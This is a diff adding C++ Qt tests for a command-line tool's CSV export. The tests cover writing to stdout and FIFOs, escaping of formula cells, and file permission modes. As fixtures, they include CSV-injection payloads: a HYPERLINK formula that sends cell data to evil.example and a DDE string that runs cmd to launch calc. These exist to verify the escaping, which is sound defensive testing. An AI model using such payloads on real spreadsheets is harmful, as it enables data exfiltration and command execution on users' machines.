@@ -14,10 +14,13 @@
 #include <QFile>
 #include <QFileInfo>
 #include <QProcess>
+#include <QSet>
 #include <QTemporaryDir>
 #include <QTest>
 
 #include <csignal>
+#include <sys/stat.h>
+#include <thread>
 
 using namespace std::chrono_literals;
 
@@ -89,6 +92,9 @@ private slots:
     void domainList();
     void storePreparedOnceSaysSo();
     void exportAsCsv();
+    void exportWritesIntoWhatItIsGiven();
+    void exportedFileModes_data();
+    void exportedFileModes();
     void badArguments_data();
     void badArguments();
 };
@@ -431,6 +437,92 @@ void TestCli::exportAsCsv()
         cli({"export", "--store", f.path(), "--out", out.filePath("no/such/dir/x.csv")});
     QCOMPARE(failed.status, 1);
     QVERIFY(!QFile::exists(out.filePath("no/such/dir/x.csv")));
+}
+
+// A device, a FIFO or /dev/stdout is written into, never replaced by a
+// regular file; cells that a spreadsheet would run as formulas are not.
+void TestCli::exportWritesIntoWhatItIsGiven()
+{
+    StoreFixture f;
+    const QStringList domains = {"=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")",
+                                 "+cmd|' /C calc'!A0", "@SUM(1+1)", "-2+3"};
+    for (const QString &d : domains)
+        f.store->addDomain(d);
+    QueryResult r;
+    r.baidu = -1; // a figure that was not a number stays the number -1
+    for (const QString &d : domains)
+        f.store->addshoulu(d, datetime::make(QDate(2026, 1, 2), QTime(9, 0)), r);
+    f.store.reset();
+
+    const Result toStdout = cli({"export", "--store", f.path(), "--out", "/dev/stdout"});
+    QCOMPARE(toStdout.status, 0);
+    const QList<QStringList> table = readCsv(toStdout.out);
+    QCOMPARE(table.size(), 1 + domains.size());
+    QSet<QString> cells;
+    for (const QStringList &row : table.mid(1)) {
+        cells << row.value(1);
+        QCOMPARE(row.value(3), QStringLiteral("-1"));
+    }
+    QSet<QString> expected;
+    for (const QString &d : domains)
+        expected << u'\'' + d;
+    QCOMPARE(cells, expected);
+
+    QTemporaryDir dir;
+    const QString fifo = dir.filePath("pipe");
+    QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
+    QByteArray read;
+    std::thread reader([&read, &fifo] {
+        QFile in(fifo);
+        if (in.open(QIODevice::ReadOnly))
+            read = in.readAll();
+    });
+    const Result toFifo = cli({"export", "--store", f.path(), "--out", fifo});
+    reader.join();
+    QCOMPARE(toFifo.status, 0);
+    QCOMPARE(read, toStdout.out);
+    struct stat after = {};
+    QCOMPARE(::stat(QFile::encodeName(fifo).constData(), &after), 0);
+    QVERIFY(S_ISFIFO(after.st_mode));
+}
+
+void TestCli::exportedFileModes_data()
+{
+    QTest::addColumn<int>("umask");
+    QTest::addColumn<bool>("existing"); // a file of mode 0644 is there already
+    QTest::addColumn<int>("mode");
+    QTest::newRow("new file, usual umask") << 022 << false << 0600;
+    QTest::newRow("new file, stricter umask") << 0277 << false << 0400;
+    QTest::newRow("replaced file keeps its mode") << 022 << true << 0644;
+}
+
+void TestCli::exportedFileModes()
+{
+    QFETCH(int, umask);
+    QFETCH(bool, existing);
+    QFETCH(int, mode);
+    StoreFixture f;
+    f.store.reset();
+    QTemporaryDir dir;
+    const QString out = dir.filePath("overview.csv");
+    if (existing) {
+        QFile old(out);
+        QVERIFY(old.open(QIODevice::WriteOnly));
+        old.write("old");
+        old.close();
+        QVERIFY(::chmod(QFile::encodeName(out).constData(), 0644) == 0);
+    }
+    QProcess process;
+    process.setChildProcessModifier([umask] { ::umask(mode_t(umask)); });
+    process.start(QStringLiteral(TALVEXA_CLI), {"export", "--store", f.path(), "--out", out});
+    QVERIFY(process.waitForFinished(30000));
+    QCOMPARE(process.exitCode(), 0);
+    struct stat written = {};
+    QCOMPARE(::stat(QFile::encodeName(out).constData(), &written), 0);
+    QCOMPARE(int(written.st_mode & 07777), mode);
+    QFile file(out);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    QVERIFY(file.readAll().startsWith("\xEF\xBB\xBF"));
 }
 
 void TestCli::badArguments_data()
